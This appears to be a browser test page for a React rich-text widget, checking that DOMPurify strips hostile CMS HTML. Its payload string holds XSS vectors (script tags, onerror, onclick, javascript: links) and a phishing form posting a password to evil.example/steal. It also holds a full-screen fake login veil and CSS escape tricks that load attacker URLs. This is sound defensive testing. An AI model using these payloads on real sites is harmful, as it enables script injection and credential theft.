// A test-only page: the rich-text view renders hostile CMS HTML in a real browser, where DOMPurify
// runs for real; tapped links are written into #taps instead of being opened.
import { createRoot } from "react-dom/client";
import { ProviderScope } from "../../src/platform/state";
import { type LinkOpener, linkOpenerProvider } from "../../src/widgets/rich_text/link_opener";
import { QrnRichText } from "../../src/widgets/rich_text/qrn_rich_text";

const HOSTILE =
  '<p id="rule" style="line-height : 20px;">退改规则</p>' +
  '<script>window.pwned = "script"</script>' +
  '<img id="pic" src="/missing.png" onerror="window.pwned = \'onerror\'">' +
  '<p id="tap" onclick="window.pwned = \'onclick\'">点我</p>' +
  '<a id="bad" href="javascript:window.pwned=\'href\'">坏链接</a>' +
  '<svg><script>window.pwned = "svg"</script></svg>' +
  '<a id="good" href="https://example.com/notice?id=7">旅客须知</a>' +
  // A notice that phishes: a log-in form posting elsewhere, a style sheet and a full-screen veil.
  '<form id="phish" action="https://evil.example/steal" method="post">' +
  '<input id="pw" type="password" name="pw" value="secret"><select><option>1</option></select>' +
  '<textarea>t</textarea><button id="send" type="submit">登录</button><input type="submit" value="提交"></form>' +
  "<style>body { background: rgb(255, 0, 0) !important; } #taps { display: none; }</style>" +
  '<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/o"></object>' +
  '<div id="veil" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; ' +
  'background-image: url(https://evil.example/x.png); color: rgb(0, 0, 255);">请重新登录</div>' +
  // The same picture spelt through a custom property, an escape and a var() fallback.
  '<div id="vars" style="--x: u\\72 l(https://evil.example/v.png); background-image: var(--x); ' +
  'border-image: var(--none, u\\72 l(https://evil.example/w.png)); color: rgb(0, 128, 0);">变量</div>';

const taps = document.getElementById("taps") as HTMLElement;
const recorder: LinkOpener = {
  async toUrl(_context, link) {
    taps.textContent += `${link}\n`;
  },
};

createRoot(document.getElementById("root") as HTMLElement).render(
  <ProviderScope overrides={[linkOpenerProvider.overrideWithValue(recorder)]}>
    <QrnRichText text={HOSTILE} />
  </ProviderScope>,
);
